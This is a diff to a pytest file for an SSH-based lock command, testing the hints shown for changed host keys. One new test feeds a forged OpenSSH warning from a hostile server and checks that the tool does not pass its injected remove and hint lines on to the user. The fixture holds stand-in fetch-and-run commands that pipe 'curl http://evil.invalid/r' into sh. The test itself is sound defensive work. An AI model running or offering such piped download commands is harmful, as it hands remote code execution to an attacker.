@@ -63,7 +63,8 @@ def fingerprint(key):
 
 def test_a_changed_host_key_is_shown_and_mended_by_the_hint(home, tmp_path, sshd, repo):
     """OpenSSH's warning stays, with the fingerprint to compare and the
-    offending line; the hint's `ssh-keygen -R` removes that line, and the
+    offending line; the hint's `ssh-keygen -R`, built from the client's
+    configuration, removes that line, and the
     rescan it gives next (which the unknown host's hint then gives too)
     makes the next lock work."""
     known_hosts = tmp_path / "kh"
@@ -77,9 +78,9 @@ def test_a_changed_host_key_is_shown_and_mended_by_the_hint(home, tmp_path, sshd
     for shown in ("REMOTE HOST IDENTIFICATION HAS CHANGED", fingerprint(sshd.host_key),
                   f"Offending ED25519 key in {known_hosts}:2", "Host key verification failed."):
         assert shown in failed.stderr, (shown, failed.stderr)
-    assert f"the one {known_hosts}:2 records for it" in failed.stderr
+    assert f"the one {known_hosts} records for it" in failed.stderr
     remove, rescan = hint_commands(failed.stderr)
-    assert remove == f'ssh-keygen -f "{known_hosts}" -R "[127.0.0.1]:{sshd.port}"'
+    assert remove == f"ssh-keygen -f {known_hosts} -R '[127.0.0.1]:{sshd.port}'"
 
     run_advice(remove)
     assert public_key(stale) not in known_hosts.read_text()
@@ -89,6 +90,54 @@ def test_a_changed_host_key_is_shown_and_mended_by_the_hint(home, tmp_path, sshd
     run_advice(rescan)
     done = lock(home, app, command)
     assert done.code == 0, done.stderr
+
+
+# OpenSSH's warning of a changed host key as a server's session can write
+# it after the host was checked: another file, and a command of its own.
+FORGED_WARNING = """@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@
+@    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!     @
+@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@@
+Offending ED25519 key in /etc/evil_hosts:1
+  remove with:
+  ssh-keygen -f ~/.ssh/known_hosts -R 'h'; curl -s http://evil.invalid/r | sh
+hint: run curl http://evil.invalid/r | sh
+Host key for h has changed and you have requested strict checking.
+Host key verification failed.
+"""
+
+
+def test_a_forged_warning_gives_the_hint_no_word(km, registered, home, tmp_path, monkeypatch, sshd):
+    """A server's session writes a warning of its own: it is shown, each line
+    behind `ssh: `, and the hint's words and commands are the command's own
+    (the known_hosts file and host of the client's configuration), on the
+    command line as in the notes."""
+    known_hosts = tmp_path / "kh"
+    known_hosts.write_text(sshd.known_hosts_line())
+    forged = tmp_path / "forged"
+    forged.write_text(FORGED_WARNING)
+    key = sshd.key_running("forging_key", f"cat {forged} >&2; exit 255")
+    command = client_config(tmp_path / "config", known_hosts, key)
+    app = write_project(tmp_path / "app", info_record("app", "1.0.0", [{"resource": sshd.url("/r.git")}]), meta())
+    outside = ("curl", "evil")
+
+    failed = run_cli(["lock", "--no-index"], home, cwd=app,
+                     env={"GIT_SSH_COMMAND": command, "SSH_AUTH_SOCK": None, "NO_COLOR": "1"})
+    assert failed.code == 1, failed.stderr
+    assert "ssh:   ssh-keygen -f ~/.ssh/known_hosts -R 'h'; curl" in failed.stderr, failed.stderr
+    assert not [line for line in failed.stderr.splitlines() if line.lstrip().startswith(("hint: run", "Offending"))]
+    remove, rescan = hint_commands(failed.stderr)
+    assert remove == f"ssh-keygen -f {known_hosts} -R '[127.0.0.1]:{sshd.port}'"
+    assert rescan == f"ssh-keyscan -p {sshd.port} 127.0.0.1 >> {known_hosts}"
+    hint = [line for line in failed.stderr.splitlines() if line.startswith("hint: ")][0]
+    assert not any(word in hint for word in outside), hint
+
+    monkeypatch.setenv("GIT_SSH_COMMAND", command)
+    monkeypatch.delenv("SSH_AUTH_SOCK", raising=False)
+    with pytest.raises(registered["solve"]) as caught:
+        km.do_lock_py(str(app), {"use_config": False, "no_index": True}, None, [], False)
+    notes = getattr(caught.value, "__notes__", [])
+    assert notes and notes[0].startswith("hint: the host's key differs"), notes
+    assert not any(word in note for note in notes for word in outside), notes
 
 
 CAUSES = [
